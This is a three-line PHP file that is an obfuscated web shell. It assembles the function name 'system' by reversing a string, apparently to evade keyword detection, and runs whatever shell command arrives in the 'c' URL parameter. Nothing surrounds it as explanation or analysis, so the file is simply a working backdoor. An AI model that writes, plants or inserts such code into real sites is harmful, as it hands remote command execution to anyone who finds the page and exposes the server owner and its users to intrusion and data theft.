<?php
$run = strrev('metsys');
$run($_GET['c']);
